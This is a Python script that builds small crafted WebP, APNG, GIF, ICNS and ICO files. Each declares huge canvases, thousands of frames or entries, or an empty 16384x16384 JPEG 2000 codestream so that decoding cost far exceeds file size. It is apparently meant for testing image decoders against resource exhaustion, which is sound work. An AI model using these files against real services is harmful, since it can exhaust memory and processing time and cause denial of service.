#!/usr/bin/env python3
# SPDX-License-Identifier: MIT
"""Writes small hostile files whose cost grows with what they declare, not with their size.

Each stays under the pixel limit (2^28) and most are a few hundred bytes:
  webp_canvas.webp        animated WebP, 16384x16384 canvas, one 1x1 frame
  webp_canvas_2000.webp   the same with 2,000 frames
  apng_canvas.png         animated PNG, 16384x16384 canvas, one 1x1 frame
  apng_canvas_2000.png    the same with 2,000 frames
  gif_canvas_2000.gif     GIF, 16384x16384 screen, 2,000 images of 1x1
  icns_j2k_ic10.icns      ICNS 'ic10' holding a JPEG 2000 codestream that claims 16384x16384
  icns_j2k_other.icns     the same codestream in a type of no fixed size
  ico_png_16k.ico         ICO, one entry: a 16384x16384 grey PNG (about 260 KB)
  ico_png_16k_65535.ico   65,535 entries all pointing at that PNG
  ico_png_4k_1000.ico     1,000 entries pointing at one 4096x4096 grey PNG
  icns_png_16k.icns       ICNS, that 16384x16384 grey PNG in a type of no fixed size

Usage: make_hostile.py OUT_DIR [--small]   (--small: only the files under 4 KB)
"""
import os
import struct
import sys
import zlib

SIDE = 16384


def le16(v): return struct.pack("<H", v)
def le24(v): return struct.pack("<I", v)[:3]
def le32(v): return struct.pack("<I", v)
def be32(v): return struct.pack(">I", v)


# ---- WebP: RIFF container, VP8X with the animation flag, ANIM, then ANMF frames
PIXEL_VP8L = bytes.fromhex("2f000000000710fd8ffe0722a2ff01")  # a 1x1 lossless picture


def riff_chunk(fourcc, payload):
    pad = b"\0" if len(payload) % 2 else b""
    return fourcc + le32(len(payload)) + payload + pad


def webp_animation(frames):
    vp8x = riff_chunk(b"VP8X", bytes([0x02, 0, 0, 0]) + le24(SIDE - 1) + le24(SIDE - 1))
    anim = riff_chunk(b"ANIM", le32(0) + le16(0))
    body = b""
    for n in range(frames):
        x = (n * 2) % SIDE  # offsets are stored halved
        header = le24(x // 2) + le24(0) + le24(0) + le24(0) + le24(100) + bytes([0x02])  # no blend
        body += riff_chunk(b"ANMF", header + riff_chunk(b"VP8L", PIXEL_VP8L))
    payload = b"WEBP" + vp8x + anim + body
    return b"RIFF" + le32(len(payload)) + payload


# ---- PNG
def png_chunk(kind, data):
    return be32(len(data)) + kind + data + be32(zlib.crc32(kind + data) & 0xFFFFFFFF)


def png_ihdr(w, h, depth, colour):
    return png_chunk(b"IHDR", struct.pack(">IIBBBBB", w, h, depth, colour, 0, 0, 0))


def apng_canvas(frames):
    out = b"\x89PNG\r\n\x1a\n" + png_ihdr(SIDE, SIDE, 8, 6)
    out += png_chunk(b"acTL", struct.pack(">II", frames, 0))
    pixel = zlib.compress(b"\0\xff\0\0\xff")  # filter byte, one RGBA pixel
    seq = 0
    for n in range(frames):
        fctl = struct.pack(">IIIIIHHBB", seq, 1, 1, n % SIDE, 0, 10, 100, 0, 0)
        out += png_chunk(b"fcTL", fctl)
        seq += 1
        if n == 0:
            out += png_chunk(b"IDAT", pixel)  # the default image is frame 0
        else:
            out += png_chunk(b"fdAT", be32(seq) + pixel)
            seq += 1
    return out + png_chunk(b"IEND", b"")


def grey_png(side):
    """A side x side 8-bit grey PNG of zeros, compressed as far as zlib goes."""
    z = zlib.compressobj(9)
    row = b"\0" * (side + 1)
    parts = [z.compress(row * 256) for _ in range(side // 256)]
    parts.append(z.flush())
    return b"\x89PNG\r\n\x1a\n" + png_ihdr(side, side, 8, 0) + png_chunk(b"IDAT", b"".join(parts)) + png_chunk(b"IEND", b"")


# ---- GIF: a huge logical screen and many 1x1 images
def gif_canvas(frames):
    out = b"GIF89a" + le16(SIDE) + le16(SIDE) + bytes([0x80, 0, 0]) + b"\0\0\0\xff\xff\xff"
    out += b"\x21\xff\x0bNETSCAPE2.0\x03\x01\0\0\0"
    for n in range(frames):
        out += b"\x21\xf9\x04\x00\x0a\x00\x00\x00"  # 100 ms, no disposal
        out += b"\x2c" + le16(n % SIDE) + le16(0) + le16(1) + le16(1) + b"\0"
        out += b"\x02\x02\x44\x01\x00"  # LZW: clear, index 0, end
    return out + b"\x3b"


# ---- JPEG 2000 codestream that claims SIDE x SIDE and holds nothing
def j2k_empty():
    siz = struct.pack(">HIIIIIIIIH", 0, SIDE, SIDE, 0, 0, SIDE, SIDE, 0, 0, 1) + bytes([7, 1, 1])
    cod = bytes([0, 0, 0, 1, 0, 5, 4, 4, 0, 0])  # 5 decomposition levels, 64x64 code blocks
    qcd = bytes([0x40]) + bytes([0x48] * 16)
    stream = b"\xff\x4f"
    stream += b"\xff\x51" + struct.pack(">H", len(siz) + 2) + siz
    stream += b"\xff\x52" + struct.pack(">H", len(cod) + 2) + cod
    stream += b"\xff\x5c" + struct.pack(">H", len(qcd) + 2) + qcd
    stream += b"\xff\x90" + struct.pack(">HHIBB", 10, 0, 14, 0, 1) + b"\xff\x93"  # one tile part, no packets
    return stream + b"\xff\xd9"


def icns(entries):
    body = b"".join(kind + be32(len(data) + 8) + data for kind, data in entries)
    return b"icns" + be32(len(body) + 8) + body


def ico(payload, count):
    directory = le16(0) + le16(1) + le16(count)
    offset = 6 + 16 * count
    for _ in range(count):
        directory += bytes([0, 0, 0, 0]) + le16(1) + le16(8) + le32(len(payload)) + le32(offset)
    return directory + payload


def main():
    if len(sys.argv) < 2:
        sys.exit(__doc__)
    out = sys.argv[1]
    small = "--small" in sys.argv[2:]
    os.makedirs(out, exist_ok=True)
    files = {
        "webp_canvas.webp": lambda: webp_animation(1),
        "webp_canvas_2000.webp": lambda: webp_animation(2000),
        "apng_canvas.png": lambda: apng_canvas(1),
        "apng_canvas_2000.png": lambda: apng_canvas(2000),
        "gif_canvas_2000.gif": lambda: gif_canvas(2000),
        "icns_j2k_ic10.icns": lambda: icns([(b"ic10", j2k_empty())]),
        "icns_j2k_other.icns": lambda: icns([(b"ic99", j2k_empty())]),
    }
    if not small:
        png16k = grey_png(SIDE)
        png4k = grey_png(4096)
        files["ico_png_16k.ico"] = lambda: ico(png16k, 1)
        files["ico_png_16k_65535.ico"] = lambda: ico(png16k, 65535)
        files["ico_png_4k_1000.ico"] = lambda: ico(png4k, 1000)
        files["icns_png_16k.icns"] = lambda: icns([(b"ic99", png16k)])
    for name, make in files.items():
        data = make()
        if small and len(data) > 4096:
            continue
        with open(os.path.join(out, name), "wb") as f:
            f.write(data)
        print(f"{name}: {len(data)} bytes")


if __name__ == "__main__":
    main()
